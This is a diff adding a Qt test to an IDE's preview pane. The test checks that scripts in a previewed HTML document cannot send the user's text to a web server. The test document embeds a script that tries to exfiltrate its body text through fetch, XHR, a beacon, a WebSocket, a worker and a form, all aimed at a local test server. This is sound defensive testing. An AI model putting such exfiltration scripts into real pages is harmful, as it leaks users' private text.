@@ -13,6 +13,7 @@
 #include "tests/guitest.h"
 #include "tests/webtest.h"
 
+#include <QTemporaryDir>
 #include <QTest>
 #include <QTimer>
 
@@ -132,6 +133,46 @@ private Q_SLOTS:
         m_pane->setEditor(other.get());
         QVERIFY(!m_pane->editor());
         QTRY_COMPARE(shownText(*m_pane), QStringLiteral("A"));
+    }
+
+    // The previewed document is the user's text, not a page of the IDE: its
+    // images and styles load from a web server, while its scripts reach
+    // none (fetch, XHR, a beacon, a socket, a worker, a form), so the text
+    // being edited goes nowhere.
+    void previewScriptsStayLocal()
+    {
+        QTemporaryDir site;
+        QVERIFY(webtest::writeFile(site.filePath(QStringLiteral("i.png")), QByteArray("x")));
+        QVERIFY(webtest::writeFile(site.filePath(QStringLiteral("style.css")), QByteArray("p { color: red; }")));
+        webtest::LocalWebServer server;
+        QVERIFY2(server.start(site.path()), "the local web server did not start");
+        const QString base = server.url(QString()).toString();
+        const QString text =
+            QStringLiteral("<html><head><link rel='stylesheet' href='@style.css'></head><body>\n"
+                           "<p>secret text</p><img src='@i.png'>\n"
+                           "<form id='f' action='@form'><input name='t' value='secret'></form>\n"
+                           "<script>\n"
+                           "var text = encodeURIComponent(document.body.innerText);\n"
+                           "try { fetch('@fetch?' + text); } catch (e) {}\n"
+                           "try { var x = new XMLHttpRequest(); x.open('GET', '@xhr?' + text); x.send(); } catch (e) {}\n"
+                           "try { navigator.sendBeacon('@beacon', text); } catch (e) {}\n"
+                           "try { new WebSocket('@socket'.replace('http:', 'ws:')); } catch (e) {}\n"
+                           "try { new Worker('@worker.js'); } catch (e) {}\n"
+                           "setTimeout(function() { document.getElementById('f').submit(); }, 200);\n"
+                           "</script></body></html>")
+                .replace(QLatin1Char('@'), base);
+        auto html = makeEditor(QStringLiteral("/tmp/page.html"), text);
+        m_pane->setEditor(html.get());
+        // The document's own content came...
+        const QString image = QStringLiteral("GET /i.png HTTP/1.1"), style = QStringLiteral("GET /style.css HTTP/1.1");
+        QTRY_VERIFY_WITH_TIMEOUT(server.requests().contains(image) && server.requests().contains(style), 20000);
+        // ...and nothing its scripts asked for, in the seconds that follow.
+        QTest::qWait(3000);
+        QStringList others = server.requests();
+        others.removeAll(image);
+        others.removeAll(style);
+        QCOMPARE(others, QStringList());
+        QVERIFY(shownText(*m_pane).contains(QLatin1String("secret text")));
     }
 
 private:
